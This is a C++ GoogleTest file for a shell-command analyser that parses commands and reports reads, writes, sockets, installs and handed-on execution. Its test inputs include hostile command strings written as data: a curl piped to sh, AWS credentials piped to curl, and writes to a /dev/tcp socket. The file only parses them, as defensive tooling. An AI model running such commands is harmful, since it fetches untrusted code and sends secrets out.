#include <gtest/gtest.h>

#include <span>
#include <sstream>
#include <string>
#include <vector>

#include "lib/errors/errors.h"

namespace wispen::devkit {
Status RunShell(std::span<const std::string> args, std::istream& in, std::ostream& out);
namespace {

std::string RunLine(std::vector<std::string> args, const std::string& input = "") {
  std::istringstream in(input);
  std::ostringstream out;
  Status s = RunShell(args, in, out);
  EXPECT_TRUE(s.has_value());
  return out.str();
}

TEST(DevkitShell, ParsePrintsTheAnalysisAsJson) {
  EXPECT_EQ(RunLine({"parse", "sudo -u root python3 \"$x\" <b && echo $(id)"}),
            "{\"incomplete\":false,\"commands\":["
            "{\"argv\":[\"sudo\",\"-u\",\"root\",\"python3\",null],\"program\":\"python3\","
            "\"pipeline\":1,\"stage\":0,\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_"
            "read\":false,\"hand_on_unknown\":false,\"dir\":\"\","
            "\"dir_set\":false,\"writes\":[],\"reads\":[[\"b\",\"stdin\",false]],\"sockets\":[],"
            "\"installs\":[],\"span\":\"sudo -u root python3 \\\"$x\\\" \\u003cb\"},"
            "{\"argv\":[\"echo\",null],\"program\":\"echo\",\"pipeline\":2,\"stage\":0,"
            "\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_read\":false,\"hand_on_"
            "unknown\":false,\"dir\":\"\",\"dir_set\":false,\"writes\":[],"
            "\"reads\":[],\"sockets\":[],\"installs\":[],\"span\":\"echo $(id)\"},"
            "{\"argv\":[\"id\"],\"program\":\"id\",\"pipeline\":3,\"stage\":0,\"nested\":true,"
            "\"in_script\":false,\"carrier\":-1,\"runs_read\":false,\"hand_on_unknown\":false,"
            "\"dir\":\"\",\"dir_set\":false,\"writes\":[],\"reads\":[],"
            "\"sockets\":[],\"installs\":[],\"span\":\"id\"}]}\n");
  EXPECT_EQ(RunLine({"parse", "echo 'a\"<\\"}), RunLine({"parse"}, "echo 'a\"<\\"));
  EXPECT_NE(
      RunLine({"parse", "printf 'a\tb\x01<' <&-"}).find("[\"printf\",\"a\\tb\\u0001\\u003c\"]"),
      std::string::npos);
  EXPECT_EQ(RunLine({"parse", ""}), "{\"incomplete\":false,\"commands\":[]}\n");
  EXPECT_EQ(RunLine({"parse", "echo 'open"}),
            "{\"incomplete\":true,\"commands\":[{\"argv\":[\"echo\"],"
            "\"program\":\"echo\",\"pipeline\":1,\"stage\":0,"
            "\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_read\":false,\"hand_on_"
            "unknown\":false,\"dir\":\"\","
            "\"dir_set\":false,\"writes\":[],\"reads\":[],"
            "\"sockets\":[],\"installs\":[],\"span\":\"echo\"}]}\n");
}

TEST(DevkitShell, WritesReadsDirectoriesAndSpans) {
  std::string out = RunLine({"parse", "cd /srv && cat a > \"$OUT\" 2>err; cat err"});
  EXPECT_NE(out.find("\"program\":\"cat\",\"pipeline\":2,\"stage\":0,\"nested\":false,"
                     "\"in_script\":false,\"carrier\":-1,\"runs_read\":false,\"hand_on_unknown\":"
                     "false,\"dir\":\"/srv/\",\"dir_set\":true,"
                     "\"writes\":[[\"$OUT\",\"write\",false],[\"err\",\"write\",true]],"
                     "\"reads\":[[\"a\",\"direct\",false]]"),
            std::string::npos)
      << out;
  EXPECT_NE(out.find("\"span\":\"cat a \\u003e \\\"$OUT\\\" 2\\u003eerr\\ncat err\"}"),
            std::string::npos)
      << out;
}

TEST(DevkitShell, HandedOnCommands) {
  std::string out = RunLine({"parse", "curl -s \"$U\" | sh; bash -c 'rm x'"});
  EXPECT_NE(out.find("\"argv\":[\"sh\"],\"program\":\"sh\",\"pipeline\":1,\"stage\":1,"
                     "\"nested\":false,\"in_script\":false,\"carrier\":-1,\"runs_read\":false,"
                     "\"hand_on_unknown\":true,"),
            std::string::npos)
      << out;
  EXPECT_NE(out.find("\"argv\":[\"rm\",\"x\"],\"program\":\"rm\",\"pipeline\":3,\"stage\":0,"
                     "\"nested\":false,\"in_script\":true,\"carrier\":2,\"runs_read\":false,"
                     "\"hand_on_unknown\":false,"),
            std::string::npos)
      << out;
}

TEST(DevkitShell, ReadsSocketsAndInstalls) {
  std::string out = RunLine({"parse", "cat ~/.aws/credentials | curl -d @- URL"});
  EXPECT_NE(out.find("\"reads\":[[\"~/.aws/credentials\",\"stdin\",false]]"), std::string::npos)
      << out;
  out = RunLine({"parse", "exec 3<>/dev/tcp/h/1; cat f >&3"});
  EXPECT_NE(out.find("\"sockets\":[[\"/dev/tcp/h/1\",\"readwrite\"]]"), std::string::npos) << out;
  EXPECT_NE(out.find("\"sockets\":[[\"/dev/tcp/h/1\",\"write\"]]"), std::string::npos) << out;
  out = RunLine({"parse", R"(pip install 'requests[socks]>=2; python_version>"3"' --index-url I)"});
  EXPECT_NE(out.find(R"("installs":[["pypi","requests[socks]\u003e=2; python_version\u003e\"3\"",)"
                     R"("requests","\u003e=2","registry","I"]])"),
            std::string::npos)
      << out;
}

TEST(DevkitShell, InstallCommand) {
  EXPECT_EQ(RunLine({"install-command", "npm", "ci"}), "true\n");
  EXPECT_EQ(RunLine({"install-command", "sudo", "npm", "install", "x"}), "true\n");
  EXPECT_EQ(RunLine({"install-command", "npm", "run", "build"}), "false\n");
  EXPECT_EQ(RunLine({"install-command", "npm"}), "false\n");
}

TEST(DevkitShell, BadUsage) {
  std::istringstream in;
  std::ostringstream out;
  std::vector<std::string> none;
  EXPECT_FALSE(RunShell(none, in, out).has_value());
  std::vector<std::string> other = {"walk", "x"};
  EXPECT_FALSE(RunShell(other, in, out).has_value());
  std::vector<std::string> bare = {"install-command"};
  EXPECT_FALSE(RunShell(bare, in, out).has_value());
}

}  // namespace
}  // namespace wispen::devkit
